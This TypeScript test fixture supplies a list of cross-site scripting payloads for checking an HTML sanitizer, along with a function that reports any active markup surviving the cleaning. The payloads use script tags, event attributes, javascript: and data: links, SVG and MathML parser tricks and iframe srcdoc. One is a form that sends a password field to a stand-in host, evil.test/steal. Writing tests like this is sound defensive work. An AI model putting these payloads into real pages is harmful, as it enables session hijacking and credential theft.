/** Markup that must never run or load anything once it has been cleaned, and the check for it. */

/** Markup that runs script, loads active content or submits somewhere when shown. */
export const hostileCorpus: [string, string][] = [
  ['script tag', '<p>hi</p><script>window.__ran = 1</script>'],
  ['script in upper case', '<SCRIPT SRC="http://evil.test/x.js"></SCRIPT>'],
  ['event attribute on a picture', '<img src="x" onerror="window.__ran = 1">'],
  ['event attribute without quotes', '<img src=x onerror=window.__ran=1>'],
  ['toggle event', '<details open ontoggle="window.__ran = 1"><summary>s</summary></details>'],
  ['body onload', '<body onload="window.__ran = 1"><p>x</p></body>'],
  ['javascript link', '<a href="javascript:window.__ran = 1">tap</a>'],
  ['javascript link in mixed case with blanks', '<a href="  JaVaScRiPt:window.__ran=1">tap</a>'],
  ['javascript link with an encoded tab', '<a href="java&#x09;script:window.__ran=1">tap</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['data page link', '<a href="data:text/html,<script>window.__ran=1</script>">tap</a>'],
  ['svg onload', '<svg onload="window.__ran = 1"><circle r="4"/></svg>'],
  ['svg script', '<svg><script>window.__ran = 1</script></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:window.__ran=1"><text y="10">x</text></a></svg>'],
  ['svg animate', '<svg><animate onbegin="window.__ran=1" attributeName="x" dur="1s"/></svg>'],
  ['iframe with javascript', '<iframe src="javascript:window.__ran=1"></iframe>'],
  ['iframe with srcdoc', '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>'],
  ['object', '<object data="javascript:window.__ran=1"></object>'],
  ['embed', '<embed src="http://evil.test/x.swf">'],
  ['style element', '<p>x</p><style>@import "http://evil.test/x.css"; body { display: none }</style>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__ran=1">'],
  ['base address', '<base href="http://evil.test/">'],
  ['form with a field', '<form action="http://evil.test/steal"><input name="password"><button>登录</button></form>'],
  ['math payload', '<math><mtext><table><mglyph><style><img src=x onerror=window.__ran=1>'],
  ['noscript payload', '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>">'],
  ['comment break-out', '<!--><img src=x onerror=window.__ran=1>-->'],
]

/** What must not survive cleaning, checked on the parsed result. */
export function activeParts(markup: string): string[] {
  const box = document.createElement('div')
  box.innerHTML = markup
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'style', 'iframe', 'object', 'embed', 'svg', 'math', 'form', 'input', 'button', 'meta', 'base', 'link'].includes(tag)) found.push(tag)
    for (const name of el.getAttributeNames()) {
      // Browsers ignore blanks and control characters inside a scheme name.
      const value = [...(el.getAttribute(name) ?? '')].filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase()
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (/^(javascript|vbscript):/.test(value) || (/^data:/.test(value) && tag !== 'img' && tag !== 'audio')) found.push(`${tag}[${name}=${value}]`)
      if (name === 'srcdoc') found.push(`${tag}[srcdoc]`)
    }
  }
  return found
}
